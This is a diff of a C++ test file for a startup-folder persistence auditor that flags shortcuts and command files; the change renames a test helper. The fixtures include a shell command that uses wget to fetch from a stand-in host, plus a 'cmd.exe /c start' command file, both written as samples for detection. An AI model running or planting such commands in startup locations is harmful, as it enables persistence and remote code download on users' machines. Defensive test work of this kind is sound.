@@ -19,7 +19,7 @@ using kelvanor::audit::persistence::PersistenceAuditReport;
 using kelvanor::audit::persistence::read_regular_bytes_no_follow;
 using kelvanor::testing::TempDir;
 
-PersistenceAuditReport audit(const std::vector<fs::path>& folders) { return PersistenceAuditor::audit_paths(folders); }
+PersistenceAuditReport audit_folders(const std::vector<fs::path>& folders) { return PersistenceAuditor::audit_paths(folders); }
 
 // "rule_id path label" per finding, in report order.
 std::vector<std::string> summary(const PersistenceAuditReport& report) {
@@ -54,7 +54,7 @@ TEST(PersistencePathsTest, ShortcutsAndCommandFilesDirectlyInsideTheFolder) {
 
   // A value with a dot is the label; without one, the file's stem.
   const std::string kExec = "/bin/sh -c 'wget http://x.example/a'";
-  const auto report = audit({s});
+  const auto report = audit_folders({s});
   EXPECT_EQ(report.scanned_locations, std::vector<std::string>{p});
   EXPECT_EQ(report.errors, std::vector<std::string>{});
   EXPECT_TRUE(report.is_complete);
@@ -82,13 +82,13 @@ TEST(PersistencePathsTest, MissingFoldersAreNamedButAFileCannotBeListed) {
   const fs::path missing = dir / "missing";
   const fs::path file = dir.write("file.lnk", "x");
 
-  const auto quiet = audit({missing});
+  const auto quiet = audit_folders({missing});
   EXPECT_EQ(quiet.scanned_locations, std::vector<std::string>{missing.string()});
   EXPECT_TRUE(quiet.errors.empty());
   EXPECT_TRUE(quiet.is_complete);
   EXPECT_EQ(quiet.inspected_items, 0u);
 
-  const auto listed = audit({file});
+  const auto listed = audit_folders({file});
   EXPECT_EQ(listed.errors,
             std::vector<std::string>{"Unable to list " + file.string() + ": Not a directory (os error 20)"});
   EXPECT_FALSE(listed.is_complete);
@@ -111,7 +111,7 @@ TEST(PersistencePathsTest, EntriesThatAreNotPlainFilesAreSkippedWithTheirReason)
   dir.write("s/latin.bat", "caf\xE9 cmd.exe");
   dir.write("s/cut.bat", "ok \xE2\x82");
 
-  const auto report = audit({s});
+  const auto report = audit_folders({s});
   std::vector<std::string> errors = report.errors;
   std::sort(errors.begin(), errors.end());  // listing order is the file system's
   EXPECT_EQ(errors, (std::vector<std::string>{
@@ -135,7 +135,7 @@ TEST(PersistencePathsTest, FindingsOfSeveralFoldersAreOrderedByPathWhateverTheOr
   TempDir dir;
   dir.write("b/x.lnk", "");
   dir.write("a/y.lnk", "");
-  const auto report = audit({dir / "b", dir / "a", dir / "b"});
+  const auto report = audit_folders({dir / "b", dir / "a", dir / "b"});
   const std::string a = (dir / "a").string(), b = (dir / "b").string();
   EXPECT_EQ(report.scanned_locations, (std::vector<std::string>{b, a, b}));
   EXPECT_EQ(report.inspected_items, 3u);
@@ -148,7 +148,7 @@ TEST(PersistencePathsTest, AFolderNamedThroughALinkIsFollowedButItsEntriesAreNot
   TempDir dir;
   dir.write("real/run.cmd", "cmd.exe /c start");
   fs::create_symlink(dir / "real", dir / "named");
-  const auto report = audit({dir / "named"});
+  const auto report = audit_folders({dir / "named"});
   EXPECT_TRUE(report.is_complete);
   EXPECT_EQ(summary(report), std::vector<std::string>{"persistence.shell_interpreter " + (dir / "named").string() +
                                                       "/run.cmd cmd.exe /c start"});
